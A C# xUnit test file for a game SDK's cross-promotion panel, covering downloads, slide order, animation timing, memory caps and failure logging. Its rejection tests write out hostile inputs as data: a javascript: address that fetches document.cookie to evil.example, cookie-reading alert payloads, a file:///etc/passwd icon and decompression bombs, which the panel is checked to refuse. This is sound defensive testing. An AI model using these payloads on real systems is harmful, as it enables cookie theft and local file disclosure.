/*
 * Runs the cross-promotion panel against a small HTTP server and a stepped clock, covering
 * downloads, slide order, animation, failures and memory limits. A test opens a PromoWorld, serves
 * a JSON document and its icons, places the panel, and steps time until a condition holds. It then
 * reads the outcome from the recorded slides, animator triggers, log lines, opened addresses and
 * server requests. The app list, the list to show and the count of fetched icons are static on
 * CrossPromotion, so panels in one run share them and each test needs its own world. Answers and
 * holds must be set up before the panel is placed, because placing it starts the download.
 */
using System.Text;
using VornikSDK.CrossPromotion;
using static Holdout.Tests.Promo.PromoWorld;

namespace Holdout.Tests.Promo;

public sealed class CrossPromotionTests
{
    /// <summary>
    /// Neither id is that of the running app, so both may be shown.
    /// </summary>
    private const string Alpha = "com.test.alpha", Bravo = "com.test.bravo";

    private static (GameObject loading, GameObject img, GameObject number, GameObject placeholder) Parts(CrossPromotion p) =>
        (p.loadingBar!, p.appImg!, p.appNumberHolder!, p.placeholder!);

    /// <summary>
    /// The waiting state: the bar alone is visible and the button cannot be pressed, so there is no
    /// way to open a store before an app is on show.
    /// </summary>
    private static void AssertLoadingOnly(CrossPromotion p)
    {
        var (loading, img, number, placeholder) = Parts(p);
        Assert.True(loading.ActiveSelf, "the loading bar stays");
        Assert.False(img.ActiveSelf, "no icon is shown");
        Assert.False(number.ActiveSelf, "no number is shown");
        Assert.False(placeholder.ActiveSelf, "the placeholder is not shown");
        Assert.False(p.downloadBtn!.interactable);
    }

    /// <summary>Two foreign apps with solid-colour icons (A blue, B red) served at once.</summary>
    private static string ServeTwoApps(PromoServer s, bool withSelf = false)
    {
        s.Serve("/a.bmp", Bmp(8, 8, 0, 0, 255));
        s.Serve("/b.bmp", Bmp(8, 8, 255, 0, 0));
        s.Serve("/self.bmp", Bmp(8, 8, 0, 255, 0));
        var apps = new List<(string, string, string)> { (Alpha, s.Url("/a.bmp"), Store(Alpha)), (Bravo, s.Url("/b.bmp"), Store(Bravo)) };
        // The running app goes between the other two, so leaving it out must not leave a gap in
        // the numbers or the rotation.
        if (withSelf) apps.Insert(1, (Self, s.Url("/self.bmp"), Store(Self)));
        s.ServeText("/apps.json", Doc(apps.ToArray()));
        return s.Url("/apps.json");
    }

    [Fact]
    public void Three_apps_with_the_running_one_rotate_two_numbered_in_the_order_their_icons_arrived()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        s.Serve("/a.bmp", Bmp(8, 8, 0, 0, 255));
        s.Serve("/b.bmp", Bmp(8, 8, 255, 0, 0));
        s.Serve("/self.bmp", Bmp(8, 8, 0, 255, 0));
        // Holding both icons before the panel is placed fixes the arrival order as own icon,
        // Bravo, Alpha, which differs from the document's order. Without that the numbers would
        // depend on network timing.
        s.Hold("/a.bmp");
        s.Hold("/b.bmp");
        // Members the panel does not know are read past, at every level.
        s.ServeText("/apps.json", $$"""
            { "studio": "Test Games", "version": 3, "featured": { "id": "{{Alpha}}", "weights": [1, 2.5, null] },
              "apps": [
                { "packageId": "{{Alpha}}", "title": "Alpha", "rating": 4.5, "tags": ["x", "y"], "imageUrl": "{{s.Url("/a.bmp")}}", "destinationUrl": "{{Store(Alpha)}}" },
                { "packageId": "{{Self}}", "imageUrl": "{{s.Url("/self.bmp")}}", "destinationUrl": "{{Store(Self)}}", "new": true },
                { "packageId": "{{Bravo}}", "imageUrl": "{{s.Url("/b.bmp")}}", "meta": { "k": [ { "deep": 1 } ] }, "destinationUrl": "{{Store(Bravo)}}" }
              ],
              "footer": null }
            """);

        var panel = w.Place(s.Url("/apps.json"));
        AssertLoadingOnly(panel);

        // The running app's own icon arrives first: counted, never shown.
        StepUntil(() => CrossPromotion.FetchedImagesCount == 1 && s.CountOf("/a.bmp") == 1 && s.CountOf("/b.bmp") == 1, "the own icon");
        // The list keeps the running app too; it is left out only when the apps to show are
        // chosen.
        Assert.Equal(3, CrossPromotion.AppsInfo!.Count);
        Assert.Empty(Slides());
        AssertLoadingOnly(panel);

        // Bravo is last in the document but is the first foreign icon to arrive, so it takes
        // number 1.
        s.Release("/b.bmp");
        StepUntil(() => Slides().Count >= 1, "the first slide");
        Assert.Equal((Bravo, 1), (Slides()[0].App, Slides()[0].Number));
        var (loading, img, number, _) = Parts(panel);
        Assert.False(loading.ActiveSelf);
        Assert.True(img.ActiveSelf);
        Assert.True(number.ActiveSelf);
        Assert.Equal("1", panel.appNumberTxt!.text);
        var shownTexture = img.GetComponent<RawImage>()!.texture!;
        // Bravo's icon is solid red, so one pixel tells whether the texture on show is the right
        // one.
        Assert.Equal(Color.FromBytes(255, 0, 0, 255), shownTexture.GetPixel(3, 3));
        panel.downloadBtn!.onClick.Invoke();
        Assert.Equal([Store(Bravo)], Application.OpenedUrls);

        s.Release("/a.bmp");
        StepUntil(() => CrossPromotion.FetchedImagesCount == 3, "every icon");
        // At 5 s a slide, 16 s hold at least three changes, enough to see the rotation go from
        // Alpha to Bravo and back.
        StepFor(16);

        var slides = Slides();
        Assert.DoesNotContain(slides, x => x.App == Self);
        // FindIndex gives -1 when nothing matches, so the check for a positive index also proves
        // that Alpha was shown at some time. Until then Bravo repeats alone and keeps number 1.
        int firstA = slides.FindIndex(x => x.App != Bravo);
        Assert.True(firstA > 0);
        Assert.All(slides.Take(firstA), x => Assert.Equal((Bravo, 1), (x.App, x.Number)));
        var rest = slides.Skip(firstA).ToList();
        Assert.True(rest.Count >= 3);
        // The rest starts with Alpha, so even positions are Alpha with 2 and odd ones Bravo with
        // 1. A number belongs to the app by order of arrival, not to the slide.
        for (int i = 0; i < rest.Count; i++)
            Assert.Equal(i % 2 == 0 ? (Alpha, 2) : (Bravo, 1), (rest[i].App, rest[i].Number));
        Assert.Equal([Bravo, Alpha], CrossPromotion.AppsToShow.Select(a => a.packageId));
        Assert.Empty(Errors());
    }

    /// <summary>
    /// The last argument is the trigger expected on the icon for that placement: a panel on the
    /// right slides left, one on the left slides right, and a centred one behaves like one on the
    /// right.
    /// </summary>
    [Theory]
    [InlineData(UiAnchor.Right, -140f, "SlideLeft")]
    [InlineData(UiAnchor.Left, 140f, "SlideRight")]
    [InlineData(UiAnchor.Center, 0f, "SlideLeft")]
    public void Slides_change_every_5_s_and_the_box_shakes_2_s_after_each(UiAnchor anchor, float x, string slide)
    {
        using var w = new PromoWorld();
        var panel = w.Place(ServeTwoApps(w.Server), anchor, new Vector2(x, 0));
        StepUntil(() => CrossPromotion.FetchedImagesCount == 2, "both icons");
        // Later times are measured from the first slide, so the time the downloads took does not
        // matter.
        double t0 = Slides()[0].Time;
        // Seventeen seconds reach the changes at 5, 10 and 15 s after the first slide, which makes
        // at least four slides, and the shakes at 2, 7 and 12 s.
        StepFor(17);

        var slides = Slides();
        Assert.True(slides.Count >= 4, $"{slides.Count} slides");
        for (int k = 0; k < slides.Count; k++) Assert.Equal(t0 + 5 * k, slides[k].Time, 3);
        var fired = Triggers();
        var shakes = fired.Where(f => f.Trigger == "Shake").ToList();
        Assert.True(shakes.Count >= 3);
        for (int k = 0; k < shakes.Count; k++)
        {
            Assert.Equal(t0 + 2 + 5 * k, shakes[k].Time, 3);
            // The shake is fired on the panel's own animator, while the slide and the number
            // update go to the animators of the icon and the badge.
            Assert.Equal(panel.Name, shakes[k].Animator);
        }
        // Every slide change fires the slide on the icon and the number's update, nothing else.
        var slideTriggers = fired.Where(f => f.Animator == "AppImg").ToList();
        // The times are compared without a tolerance: the trigger has to fire in the same frame as
        // the change, or the new picture would be seen before its motion starts.
        Assert.Equal(slides.Select(s => s.Time), slideTriggers.Select(f => f.Time));
        Assert.All(slideTriggers, f => Assert.Equal(slide, f.Trigger));
        var updates = fired.Where(f => f.Animator == "AppNumberHolder").ToList();
        Assert.Equal(slides.Select(s => s.Time), updates.Select(f => f.Time));
        Assert.All(updates, f => Assert.Equal("Update", f.Trigger));
    }

    [Fact]
    public void The_animators_play_visible_slide_number_and_shake_motions_and_put_each_element_back()
    {
        using var w = new PromoWorld();
        var panel = w.Place(ServeTwoApps(w.Server));
        var img = panel.appImg!.GetComponent<RectTransform>()!;
        var badge = panel.appNumberHolder!.GetComponent<RectTransform>()!;
        // The shake moves this child and not the panel itself, so the position that places the
        // panel in the menu stays untouched.
        var body = panel.Transform.Find("Body")!.GameObject.GetComponent<RectTransform>()!;
        var boxPlace = panel.GetComponent<RectTransform>()!.anchoredPosition;
        StepUntil(() => Slides().Count == 1, "the first slide");

        // The frame of the change: the icon starts off to the right (it slides left), transparent.
        Assert.Equal(90f, img.anchoredPosition.X, 1);
        Assert.Equal(0f, img.GetComponent<CanvasGroup>()!.alpha, 2);
        // At 0.15 s the motions are under way: the icon has come in from 90 to somewhere between 1
        // and 60, and the badge is enlarged.
        StepFor(0.15);
        Assert.InRange(img.anchoredPosition.X, 1f, 60f);
        Assert.True(badge.Transform.LocalScale.X > 1.15f, $"the number pops ({badge.Transform.LocalScale.X})");
        // At 0.65 s both motions are over, and the values must be exactly those at rest, so that
        // small errors do not add up over many slides.
        StepFor(0.5);
        Assert.Equal(Vector2.Zero, img.anchoredPosition);
        Assert.Equal(1f, img.GetComponent<CanvasGroup>()!.alpha);
        Assert.Equal(Vector3.One, badge.Transform.LocalScale);

        // Two seconds after the change the box shakes; its place in the menu never moves.
        StepFor(2.0 - 0.65 + 0.1);
        // The wait above is 1.45 s, which with the 0.65 s already stepped gives 2.1 s after the
        // change, a tenth of a second into the shake.
        Assert.True(MathF.Abs(body.anchoredPosition.X) > 1f, $"the box shakes ({body.anchoredPosition.X})");
        Assert.Equal(boxPlace, panel.GetComponent<RectTransform>()!.anchoredPosition);
        // This brings the time to 2.9 s, after the shake has ended and well before the next slide
        // at 5 s.
        StepFor(0.8);
        Assert.Equal(Vector2.Zero, body.anchoredPosition);
        Assert.Equal(Vector3.One, body.Transform.LocalScale);
    }

    [Fact]
    public void Coming_back_after_every_icon_arrived_starts_the_slide_show_at_once_without_a_download()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        var panel = w.Place(ServeTwoApps(s, withSelf: true));
        StepUntil(() => CrossPromotion.FetchedImagesCount == 3, "every icon");
        // Longer than one interval, so the show has moved on at least once and a restart from the
        // first app can be told from a continuation.
        StepFor(5.5);
        int requests = s.Requests.Count;
        int slides = Slides().Count;
        // Read before the panel is switched off. The index points to the next app and may stand
        // one past the end; the remainder by the two apps on show brings 2 back to 0.
        var expected = CrossPromotion.AppsToShow[CrossPromotion.CurrentAppIdx % 2].packageId;

        panel.GameObject.SetActive(false);
        // Seven seconds exceed the 5 s interval, so a timer still running on the inactive panel
        // would add a slide.
        StepFor(7); // no slides while away
        Assert.Equal(slides, Slides().Count);
        panel.GameObject.SetActive(true);

        // At once, within the enabling: the next app where the last show stopped.
        Assert.Equal(slides + 1, Slides().Count);
        Assert.Equal(expected, Slides()[^1].App);
        var (loading, img, number, placeholder) = Parts(panel);
        Assert.False(loading.ActiveSelf);
        Assert.True(img.ActiveSelf && number.ActiveSelf);
        Assert.False(placeholder.ActiveSelf);

        // Another panel later in the run (a new visit of the menu) shares what was downloaded.
        Component.Destroy(panel.GameObject);
        TestWorld.Step();
        var again = w.Place(s.Url("/apps.json"));
        Assert.True(again.appImg!.ActiveSelf);
        // One slide came from switching the first panel back on and one from the new panel, which
        // starts at once because the downloaded list is static and outlives the panel that fetched
        // it.
        Assert.Equal(slides + 2, Slides().Count);
        StepFor(6);
        // The count is unchanged since before the first panel was switched off, so neither the
        // return nor the new panel asked the server for anything.
        Assert.Equal(requests, s.Requests.Count);
        Assert.Empty(Errors());
    }

    /// <summary>
    /// Labels stand for the cases because the real answers need the address of a server that exists
    /// only once the test runs. The switch in the test turns each into a served answer and the
    /// exact log line expected.
    /// </summary>
    public static TheoryData<string> DocumentFailures => new() { "malformed", "null", "too large", "too large, chunked", "never answers", "not found", "javascript address" };

    [Theory]
    [MemberData(nameof(DocumentFailures))]
    public void A_document_that_fails_logs_the_reason_and_leaves_the_loading_bar(string failure)
    {
        using var w = new PromoWorld();
        var s = w.Server;
        s.Serve("/a.bmp", Bmp(8, 8, 0, 0, 255));
        string good = Doc((Alpha, s.Url("/a.bmp"), Store(Alpha)));
        string url = s.Url("/apps.json");
        string expected;
        switch (failure)
        {
            case "malformed":
                string broken = good[..(good.Length / 2)];
                s.ServeText("/apps.json", broken);
                // Calling the reader directly gives the parser's own message, which the panel must
                // log unchanged behind "Error: ".
                Assert.Null(CrossPromotion.Read(broken, out var why));
                Assert.Contains("not valid JSON", why);
                expected = "Error: " + why;
                break;
            case "null":
                // The text null is valid JSON but yields no document, so it takes a different path
                // and message from malformed text.
                s.ServeText("/apps.json", "null");
                expected = "Error: Could not parse data.";
                break;
            case "too large":
            case "too large, chunked":
                // A valid document padded past the cap: it must not be read at all.
                string padded = good.Insert(1, $"\"padding\": \"{new string(' ', Web.DefaultMaxTextBytes)}\", ");
                // A chunked answer announces no length, so the limit can only be noticed while
                // reading and the message cannot give a total. With a length announced, the
                // message states the exact size.
                s.Serve("/apps.json", Encoding.UTF8.GetBytes(padded), "application/json", chunked: failure.EndsWith("chunked"));
                expected = failure.EndsWith("chunked")
                    ? $"Error: Too large: more than {Web.DefaultMaxTextBytes} bytes."
                    : $"Error: Too large: {Encoding.UTF8.GetByteCount(padded)} bytes, the limit is {Web.DefaultMaxTextBytes} bytes.";
                break;
            case "never answers":
                // The message repeats this value, so the two must be changed together. It has to
                // be set before the panel is placed and starts its request.
                Web.Timeout = TimeSpan.FromSeconds(0.4);
                s.Silent("/apps.json");
                expected = "Error: Timed out after 0.4 s.";
                break;
            case "not found":
                // Nothing is served at the address in this case, so the server's own answer for an
                // unknown path is what gets logged.
                expected = "Error: HTTP/1.1 404 Not Found";
                break;
            default:
                url = "javascript:fetch('//evil.example/'+document.cookie)";
                // The message gives the scheme alone and not the rest of the address.
                expected = "Error: Addresses of the kind 'javascript:' are not downloaded (only http, https and file).";
                break;
        }

        var panel = w.Place(url);
        StepUntil(() => Errors().Count > 0, "the error");
        // Longer than a slide interval, so a slide show that started in spite of the error, or a
        // second error line, would be seen below.
        StepFor(6);
        Assert.Equal(["ERROR " + expected], Log.Recent); // nothing but the error line without debug
        AssertLoadingOnly(panel);
        Assert.Empty(Slides());
        Assert.Equal(0, s.CountOf("/a.bmp"));
        Assert.Null(CrossPromotion.AppsInfo);
        Assert.Empty(Application.OpenedUrls);
    }

    public static TheoryData<string> IconFailures => new() { "not an image", "too many pixels", "javascript destination", "javascript icon", "local icon from the web", "icon not found" };

    [Theory]
    [MemberData(nameof(IconFailures))]
    public void An_app_whose_icon_or_destination_fails_is_left_out_and_the_others_still_rotate(string failure)
    {
        using var w = new PromoWorld();
        var s = w.Server;
        s.Serve("/b.bmp", Bmp(8, 8, 255, 0, 0));
        string icon = s.Url("/a.bmp"), destination = Store(Alpha);
        string expected;
        // Each case spoils one thing about Alpha and leaves Bravo as it is, so whatever changes in
        // the outcome comes from that single fault.
        switch (failure)
        {
            case "not an image":
                s.Serve("/a.bmp", NotAnImage, "text/html");
                expected = "Error: Texture is NULL.";
                break;
            case "too many pixels":
                // One pixel wider than the limit and only 2 high: the side length alone is what
                // refuses it, not the amount of data.
                s.Serve("/a.bmp", Bmp(Web.DefaultMaxImageSide + 1, 2, 0, 0, 255));
                expected = "Error: Texture is NULL.";
                break;
            case "javascript destination":
                // The icon is good here, so the destination check on its own must keep the app
                // out. Otherwise a press of the button would hand that address to the platform.
                s.Serve("/a.bmp", Bmp(8, 8, 0, 0, 255));
                destination = "javascript:alert(document.cookie)";
                expected = $"Error: App '{Alpha}' is not shown: its destination '{destination}' is not an http or https address.";
                break;
            case "javascript icon":
                icon = "javascript:alert(1)";
                expected = "Error: Addresses of the kind 'javascript:' are not downloaded (only http, https and file).";
                break;
            case "local icon from the web":
                icon = "file:///etc/passwd";
                // The refusal depends on where the document came from, so the same kind of icon
                // address is treated differently in a document that is not from the web.
                expected = $"Error: Icon of '{Alpha}' is a local file, refused for a document from the web.";
                break;
            default:
                expected = "Error: HTTP/1.1 404 Not Found";
                break;
        }
        s.ServeText("/apps.json", Doc((Alpha, icon, destination), (Bravo, s.Url("/b.bmp"), Store(Bravo))));

        var panel = w.Place(s.Url("/apps.json"));
        // Waits for both because the failure and Bravo's icon can arrive in either order.
        StepUntil(() => Errors().Count > 0 && Slides().Count > 0, "the error and the other app");
        StepFor(11);
        Assert.Equal(["ERROR " + expected], Log.Recent); // nothing but the error line without debug
        Assert.Equal([Bravo], CrossPromotion.AppsToShow.Select(a => a.packageId));
        Assert.All(Slides(), x => Assert.Equal((Bravo, 1), (x.App, x.Number)));
        // The 5 s between presses put each on a different slide, so an address of the failed app
        // turning up in the rotation would be caught.
        for (int i = 0; i < 3; i++) { panel.downloadBtn!.onClick.Invoke(); StepFor(5); }
        Assert.All(Application.OpenedUrls, u => Assert.Equal(Store(Bravo), u));
        Assert.Equal(3, Application.OpenedUrls.Count);
    }

    [Fact]
    public void After_a_failed_icon_a_later_visit_downloads_again_without_showing_an_app_twice()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        s.Serve("/a.bmp", NotAnImage, "text/html");
        // ServeTwoApps cannot be used here: it serves a good /a.bmp and would replace the broken
        // answer set just above.
        var panel = w.Place(ServeTwoAppsWithBrokenA(s));
        StepUntil(() => CrossPromotion.FetchedImagesCount == 1 && Errors().Count == 1, "the first round");
        panel.GameObject.SetActive(false);
        s.Serve("/a.bmp", Bmp(8, 8, 0, 0, 255)); // fixed on the server meanwhile
        panel.GameObject.SetActive(true);
        // One good icon is already held, yet the panel goes back to waiting: a round with a failed
        // icon does not count as complete.
        AssertLoadingOnly(panel); // incomplete: the document is fetched again
        StepUntil(() => CrossPromotion.FetchedImagesCount == 2, "the second round");
        Assert.Equal(2, s.CountOf("/apps.json"));
        // Bravo is fetched in both rounds but listed once and keeps its place, so Alpha is added
        // behind it as number 2.
        Assert.Equal([Bravo, Alpha], CrossPromotion.AppsToShow.Select(a => a.packageId));
        // Two intervals, time for both apps to come up.
        StepFor(10.5);
        Assert.Contains(Slides(), x => x.App == Alpha && x.Number == 2);

        static string ServeTwoAppsWithBrokenA(PromoServer s)
        {
            s.Serve("/b.bmp", Bmp(8, 8, 255, 0, 0));
            s.ServeText("/apps.json", Doc((Alpha, s.Url("/a.bmp"), Store(Alpha)), (Bravo, s.Url("/b.bmp"), Store(Bravo))));
            return s.Url("/apps.json");
        }
    }

    /// <summary>
    /// Three documents with an empty, an absent and a null list, and a label for one that lists the
    /// running app alone. They must all end in the same note.
    /// </summary>
    public static TheoryData<string> NothingToShow => new() { """{ "apps": [] }""", "{}", """{ "apps": null }""", "only self" };

    [Theory]
    [MemberData(nameof(NothingToShow))]
    public void With_nothing_to_show_the_panel_shows_a_quiet_note_now_and_on_every_later_visit(string document)
    {
        using var w = new PromoWorld();
        var s = w.Server;
        s.Serve("/self.bmp", Bmp(8, 8, 0, 255, 0));
        s.ServeText("/apps.json", document == "only self" ? Doc((Self, s.Url("/self.bmp"), Store(Self))) : document);
        var panel = w.Place(s.Url("/apps.json"));
        StepUntil(() => panel.placeholder!.ActiveSelf, "the note");
        StepFor(11);
        var (loading, img, number, placeholder) = Parts(panel);
        Assert.False(loading.ActiveSelf);
        Assert.False(img.ActiveSelf || number.ActiveSelf);
        Assert.True(placeholder.ActiveSelf);
        Assert.False(panel.downloadBtn!.interactable);
        Assert.Empty(Slides());
        // Taken after the note appears. The later visit must not raise it: a document with nothing
        // to show counts as finished, unlike one with a failed icon.
        int requests = s.Requests.Count;

        panel.GameObject.SetActive(false);
        panel.GameObject.SetActive(true);
        // No time is stepped after switching the panel on, so the note has to be back within the
        // enabling itself and the loading bar never gets a frame.
        Assert.True(placeholder.ActiveSelf);
        Assert.False(loading.ActiveSelf);
        StepFor(11);
        Assert.Empty(Slides());
        Assert.Equal(requests, s.Requests.Count);
        Assert.Empty(Errors());
    }

    [Fact]
    public void The_shipped_document_works_offline_from_the_content_folder()
    {
        using var w = new PromoWorld();
        AppSettings.Reload();
        Assert.Equal(CrossPromotionTemplate.DefaultUrl, AppSettings.Get(CrossPromotionTemplate.UrlSetting));
        // The running app takes the id of an entry in the shipped document, so that the document's
        // own entry for this game is the one left out.
        AppSettings.Set("applicationIdentifier", "com.vornik.holdout");

        var panel = w.Place(CrossPromotionTemplate.DefaultUrl);
        // The list is null until the document has been read, so that test must come first in the
        // condition.
        StepUntil(() => CrossPromotion.AppsInfo != null && CrossPromotion.FetchedImagesCount == CrossPromotion.AppsInfo.Count, "every shipped icon");
        StepFor(16);

        var apps = CrossPromotion.AppsInfo!;
        Assert.True(apps.Count >= 4);
        Assert.Contains(apps, a => a.packageId == "com.vornik.holdout");
        Assert.All(apps, a => Assert.Equal((256, 256), (a.Image!.Width, a.Image.Height)));
        Assert.All(apps, a => Assert.StartsWith("https://", a.destinationUrl));
        // One less than the list, for the running app.
        Assert.Equal(apps.Count - 1, CrossPromotion.AppsToShow.Count);
        Assert.DoesNotContain(Slides(), x => x.App == "com.vornik.holdout");
        // Each number from 1 up must have been on show during the 16 s, which hold at least four
        // slides. A shipped list that grows well beyond that needs a longer wait above.
        Assert.Equal(Enumerable.Range(1, apps.Count - 1), Slides().Select(x => x.Number).Distinct().Order());
        Assert.Empty(Errors());
        panel.downloadBtn!.onClick.Invoke();
        Assert.Equal(panel.Shown!.destinationUrl, Application.OpenedUrls.Single());
    }

    [Fact]
    public void The_informational_lines_appear_only_with_debug()
    {
        foreach (bool debug in new[] { false, true })
        {
            // Declared inside the loop, so each world is disposed at the end of its round, also
            // when the round leaves through continue. The second round therefore has to download
            // everything again.
            using var w = new PromoWorld();
            string url = ServeTwoApps(w.Server);
            // The panel is built from the template here and not through the world's helper, so the
            // address goes in by way of the setting.
            AppSettings.Set(CrossPromotionTemplate.UrlSetting, url);
            // Designer values are in place before the panel wakes.
            var template = new Template("Panel", () =>
            {
                var root = CrossPromotionTemplate.Build();
                root.GetComponent<CrossPromotion>()!.debug = debug;
                return root;
            });
            Component.Instantiate(template, w.Canvas.Transform);
            StepUntil(() => CrossPromotion.FetchedImagesCount == 2, "both icons");
            var info = Log.Recent.Where(l => !l.StartsWith("ERROR ")).ToList();
            if (!debug) { Assert.Empty(info); continue; }
            int at = info.IndexOf("Data retrieved from server file.");
            // IndexOf gives -1 when the line is missing; without this check the next one would
            // compare the first log line and fail with a misleading message.
            Assert.True(at >= 0);
            // The line that follows is the document as received. It is rebuilt here with the same
            // apps in the same order as ServeTwoApps, so a change there must be repeated here.
            Assert.Equal(Doc((Alpha, w.Server.Url("/a.bmp"), Store(Alpha)), (Bravo, w.Server.Url("/b.bmp"), Store(Bravo))), info[at + 1]);
            Assert.Contains("Image fetched for app: " + Alpha, info);
            Assert.Contains("Image fetched for app: " + Bravo, info);
        }
    }

    [Fact]
    public void A_document_of_many_apps_gives_only_its_first_16_with_one_log_line()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        // The projection also serves each icon. Select is lazy, so it is ToArray that makes this
        // happen, before the document is served.
        var apps = Enumerable.Range(0, 40).Select(i =>
        {
            s.Serve($"/{i}.bmp", Bmp(4, 4, (byte)i, 0, 0));
            return ($"com.test.app{i}", s.Url($"/{i}.bmp"), Store($"com.test.app{i}"));
        }).ToArray();
        s.ServeText("/apps.json", Doc(apps));
        w.Place(s.Url("/apps.json"));
        StepUntil(() => CrossPromotion.FetchedImagesCount == CrossPromotion.MaxApps, "the first 16 icons");
        // Extra time in which a request for a seventeenth icon would still show up in the counts.
        StepFor(2);
        Assert.Equal(CrossPromotion.MaxApps, CrossPromotion.AppsInfo!.Count);
        // Both sides are sorted because the icons arrive in no fixed order; only which apps were
        // taken matters.
        Assert.Equal(Enumerable.Range(0, 16).Select(i => $"com.test.app{i}").Order(), CrossPromotion.AppsToShow.Select(a => a.packageId).Order());
        // Summed over all 40 icons: the 24 past the cap are never requested, and no icon is
        // fetched twice.
        Assert.Equal(16, Enumerable.Range(0, 40).Sum(i => s.CountOf($"/{i}.bmp")));
        Assert.Equal(["WARN The promotion document lists 40 apps; only the first 16 are taken."], Log.Recent);
    }

    [Fact]
    public void Icons_past_32_MiB_of_pictures_are_left_out_with_one_log_line_and_the_panel_is_complete()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        // Decoded at 4 bytes a pixel, 1024 × 1024 makes 4,194,304 bytes, 4 MiB, however small the
        // compressed file is. The budget counts the decoded size.
        s.Serve("/big.png", Png.Solid(1024, 1024, 200, 40, 40), "image/png");
        s.Serve("/small.bmp", Bmp(8, 8, 0, 0, 255));
        // A small icon and twelve of 4 MiB: the budget keeps the document's first ones, whatever order they come in.
        var apps = new List<(string, string, string)> { (Alpha, s.Url("/small.bmp"), Store(Alpha)) };
        for (int i = 0; i < 12; i++) apps.Add(($"com.test.big{i}", s.Url("/big.png"), Store($"com.test.big{i}")));
        s.ServeText("/apps.json", Doc(apps.ToArray()));
        w.Place(s.Url("/apps.json"));
        // The count reaches 13 although not all icons are kept: one dropped for memory still
        // counts as fetched, and that is what makes the panel complete.
        StepUntil(() => CrossPromotion.FetchedImagesCount == 13, "every icon");
        // The small icon takes 256 bytes and seven large ones 29,360,128, together 29,360,384. An
        // eighth would make 33,554,688, which is 256 bytes over the 33,554,432 of 32 MiB.
        long held = CrossPromotion.AppsToShow.Sum(a => 4L * a.Image!.Width * a.Image.Height);
        Assert.True(held <= CrossPromotion.MaxIconBytes, $"{held} bytes of icons kept");
        // 8 × 8 × 4 bytes leave room for seven of 4 MiB: the first seven of the document, in whatever order they came.
        Assert.Equal([Alpha, .. Enumerable.Range(0, 7).Select(i => $"com.test.big{i}")], CrossPromotion.AppsToShow.Select(a => a.packageId).Order(StringComparer.Ordinal));
        // Five icons are left out but one line is logged. It names the first one dropped, which
        // depends on the order of arrival, so only the common start of the names is compared.
        var line = Assert.Single(Log.Recent);
        Assert.StartsWith("WARN Promotion icons past 32 MiB of pictures are left out, first 'com.test.big", line);
        // A dropped app stays in the full list but gives up its picture, or the memory would be
        // held in spite of the limit.
        Assert.All(CrossPromotion.AppsInfo!.Where(a => !CrossPromotion.AppsToShow.Contains(a)), a => Assert.Null(a.Image));
    }

    [Fact]
    public void Inflation_bombs_among_the_icons_are_refused_and_the_good_apps_still_rotate()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        // 256L << 20 is 268,435,456, that is 256 MiB, for a picture that claims a single pixel.
        s.Serve("/bomb.png", Png.Bomb(256L << 20), "image/png");
        s.Serve("/b.bmp", Bmp(8, 8, 255, 0, 0));
        s.ServeText("/apps.json", Doc(("com.test.bomb1", s.Url("/bomb.png"), Store("x")), (Bravo, s.Url("/b.bmp"), Store(Bravo)),
            ("com.test.bomb2", s.Url("/bomb.png"), Store("y"))));
        w.Place(s.Url("/apps.json"));
        // Refused icons are not counted as fetched, so the count stays at 1 and the two errors
        // have to be awaited separately.
        StepUntil(() => CrossPromotion.FetchedImagesCount == 1 && Errors().Count == 2, "the good icon and both refusals");
        Assert.Equal([Bravo], CrossPromotion.AppsToShow.Select(a => a.packageId));
        // The exact reason is read from the trace. Every WebDone event must carry a text in
        // imageError, the successful ones too, since a missing property or a null would throw
        // here.
        Assert.Equal(2, TestWorld.TraceEvents("WebDone").Count(e => e.GetProperty("imageError").GetString()!.Contains("unpacks to more than its 1x1 pixels need")));
    }

    [Fact]
    public void An_icon_early_in_the_document_that_arrives_last_pushes_out_a_later_one_when_memory_is_full()
    {
        using var w = new PromoWorld();
        var s = w.Server;
        s.Serve("/big.png", Png.Solid(1024, 1024, 200, 40, 40), "image/png");
        s.Serve("/small.bmp", Bmp(8, 8, 0, 0, 255));
        // The first app of the document is made to arrive last, after the large icons have used up
        // the memory.
        s.Hold("/small.bmp");
        var apps = new List<(string, string, string)> { (Alpha, s.Url("/small.bmp"), Store(Alpha)) };
        for (int i = 0; i < 8; i++) apps.Add(($"com.test.big{i}", s.Url("/big.png"), Store($"com.test.big{i}")));
        s.ServeText("/apps.json", Doc(apps.ToArray()));
        w.Place(s.Url("/apps.json"));
        StepUntil(() => CrossPromotion.FetchedImagesCount == 8, "the eight big icons, filling the budget");
        // Eight icons of 4 MiB are exactly 32 MiB and all are kept, so the limit itself is still
        // allowed.
        Assert.Equal(8, CrossPromotion.AppsToShow.Count);
        s.Release("/small.bmp");
        StepUntil(() => CrossPromotion.FetchedImagesCount == 9, "the small icon");
        Assert.Contains(CrossPromotion.AppsToShow, a => a.packageId == Alpha);
        // Place in the document decides, not time of arrival: the 256 bytes for Alpha no longer
        // fit, so the last entry goes. One comes in and one goes out, which leaves eight.
        Assert.DoesNotContain(CrossPromotion.AppsToShow, a => a.packageId == "com.test.big7");
        Assert.Equal(8, CrossPromotion.AppsToShow.Count);
        Assert.Single(Log.Recent);
        // Sixty seconds are twelve changes, more than the eight apps on show, so the rotation gets
        // round to Alpha wherever it stood when the list changed.
        StepFor(60); // the slide show goes on over the changed list
        Assert.Contains(Slides(), x => x.App == Alpha);
    }
}
